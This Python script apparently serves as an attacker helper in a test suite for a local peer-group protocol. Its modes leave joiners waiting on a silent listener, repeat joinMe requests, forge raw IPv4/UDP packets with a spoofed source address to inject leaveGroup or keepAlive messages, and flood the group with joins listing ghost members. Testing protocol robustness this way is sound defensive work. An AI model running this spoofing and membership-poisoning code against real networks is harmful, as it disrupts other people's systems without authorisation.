#!/usr/bin/env python3
"""A computer that attacks a local peer group ("LocalPeer::" + GROUP), its requests written
with twwire, independently of the C++ code. Each command prints one line per result.

  group_attacker.py silent --host H --port-file F [--lifetime S]
      listens at H and never accepts: a group that joins it waits for nothing.
  group_attacker.py joinme --group G --to HOST:PORT --as HOST:PORT --every S --for S
      "joinMe" naming itself (AS, id 7) every S seconds; prints "joinMe answered true|false|none".
  group_attacker.py spoof --group G --source ADDR --to ADDR --port P --command leaveGroup|keepAlive
                          --id N --location HOST:PORT [--every S --for S]
      the presence datagram with ADDR as its source (a raw socket: needs CAP_NET_RAW); prints
      "spoofing COMMAND" as it begins and "spoofed N COMMAND" at the end.
  group_attacker.py join --group G --to HOST:PORT --as HOST:PORT --id N [--ghosts N] [--count N]
      "joinYou" naming AS with a list of N members at addresses nobody has; with --count,
      that many joins, each under a fresh id and port of AS's host. Prints "joinYou
      accepted|refused STATUS" per join, and "accepted N" at the end.
"""
import argparse
import socket
import struct
import sys
import time

import peerlib
import twwire

ORDER = "little"


def endpoint(text):
    host, port = text.rsplit(":", 1)
    return host.encode(), int(port)


def location(ep):
    """A member's location as it names itself: its endpoint, no second one, its host as id."""
    return (ep, (b"", 0), ep[0])


def message(group, command, values, reply=True):
    return twwire.encode_message(b"LocalPeer::" + group.encode(), command.encode(), values, ORDER, reply)


def member_list(entries):
    """The member list map: the count, then per entry the id and the location, tagged."""
    o = twwire.fmt(ORDER)
    return bytes([11]) + struct.pack(o + "I", len(entries)) + b"".join(
        twwire.encode_value("ulong", i, 0, ORDER) + twwire.encode_value("peerlocation", loc, 0, ORDER)
        for i, loc in entries)


def ask(target, data, timeout=30.0):
    """Sends the request over a new connection; the reply's values, or None."""
    try:
        with socket.create_connection(target, timeout=timeout) as s:
            s.settimeout(timeout)
            s.sendall(data)
            reply = twwire.read_message(s)
    except OSError:
        return None
    if reply is None:
        return None
    order, _, _, _, pos, total = twwire.parse_header(reply)
    reader = twwire.Reader(reply[:total], order, pos)
    values = []
    while reader.remaining() > 0 and reader.peek() != 15:
        values.append(reader.variant())
    return values


def silent(args):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((args.host, 0))
    s.listen(64)
    peerlib.publish_port(args.port_file, s.getsockname()[1])
    peerlib.start_lifetime(args.lifetime)
    while True:
        time.sleep(3600)


def joinme(args):
    target = endpoint(args.to)
    me = location(endpoint(args.as_))
    end = time.monotonic() + args.for_
    while time.monotonic() < end:
        began = time.monotonic()
        values = ask((target[0].decode(), target[1]),
                     message(args.group, "joinMe", [("ulong", 7), ("peerlocation", me)]))
        answer = "none" if not values else ("true" if values[0][1] else "false")
        print("joinMe answered", answer, flush=True)
        time.sleep(max(0.0, args.every - (time.monotonic() - began)))


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    total = (total >> 16) + (total & 0xffff)
    total += total >> 16
    return ~total & 0xffff


def spoofed_datagram(source, destination, port, payload):
    """An IPv4 header and a UDP header around the payload, from the source given."""
    src = socket.inet_aton(source)
    dst = socket.inet_aton(destination)
    udp_length = 8 + len(payload)
    pseudo = src + dst + struct.pack("!BBH", 0, socket.IPPROTO_UDP, udp_length)
    udp = struct.pack("!HHHH", 40000, port, udp_length, 0) + payload
    udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp) or 0xffff) + udp[8:]
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + udp_length, 0, 0, 64, socket.IPPROTO_UDP, 0, src, dst)
    header = header[:10] + struct.pack("!H", checksum(header)) + header[12:]
    return header + udp


def spoof(args):
    payload = message(args.group, args.command,
                      [("ulong", args.id), ("peerlocation", location(endpoint(args.location)))], reply=False)
    packet = spoofed_datagram(args.source, args.to, args.port, payload)
    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    end = time.monotonic() + args.for_
    sent = 0
    print("spoofing", args.command, flush=True)
    while True:
        s.sendto(packet, (args.to, 0))
        sent += 1
        if time.monotonic() + args.every >= end:
            break
        time.sleep(args.every)
    print("spoofed", sent, args.command, flush=True)


def join(args):
    target = endpoint(args.to)
    host, port = endpoint(args.as_)
    ghosts = [(0x0A000000 + i, location((("10.99.%d.%d" % (i // 250, i % 250 + 1)).encode(), 4000)))
              for i in range(args.ghosts)]
    accepted = 0
    for n in range(args.count):
        me = location((host, port + n if args.count > 1 else port))
        ident = args.id + n
        body = twwire.encode_value("ulong", ident, 0, ORDER) + twwire.encode_value("peerlocation", me, 0, ORDER) + \
            member_list(ghosts)
        head = message(args.group, "joinYou", [])
        # The values go between the names and the end marker.
        data = head[:-4] + body + head[-4:]
        data = data[:4] + struct.pack(twwire.fmt(ORDER) + "I", len(data)) + data[8:]
        values = ask((target[0].decode(), target[1]), data)
        if not values or len(values) < 3:
            print("joinYou none", flush=True)
            continue
        ok = bool(values[0][1])
        accepted += ok
        print("joinYou", "accepted" if ok else "refused", values[2][1], flush=True)
    print("accepted", accepted, flush=True)


def main():
    parser = argparse.ArgumentParser(description=__doc__)
    sub = parser.add_subparsers(dest="mode", required=True)
    p = sub.add_parser("silent")
    p.add_argument("--host", required=True)
    p.add_argument("--port-file", required=True)
    p.add_argument("--lifetime", type=float, default=600)
    for name in ("joinme", "spoof", "join"):
        p = sub.add_parser(name)
        p.add_argument("--group", required=True)
        p.add_argument("--to", required=True)
        p.add_argument("--every", type=float, default=1.0)
        p.add_argument("--for", dest="for_", type=float, default=0.0)
        if name == "spoof":
            p.add_argument("--source", required=True)
            p.add_argument("--port", type=int, required=True)
            p.add_argument("--command", choices=("leaveGroup", "keepAlive"), required=True)
            p.add_argument("--id", type=lambda t: int(t, 0), required=True)
            p.add_argument("--location", required=True)
        else:
            p.add_argument("--as", dest="as_", required=True)
        if name == "join":
            p.add_argument("--id", type=lambda t: int(t, 0), required=True)
            p.add_argument("--ghosts", type=int, default=0)
            p.add_argument("--count", type=int, default=1)
    args = parser.parse_args()
    {"silent": silent, "joinme": joinme, "spoof": spoof, "join": join}[args.mode](args)


if __name__ == "__main__":
    sys.exit(main())
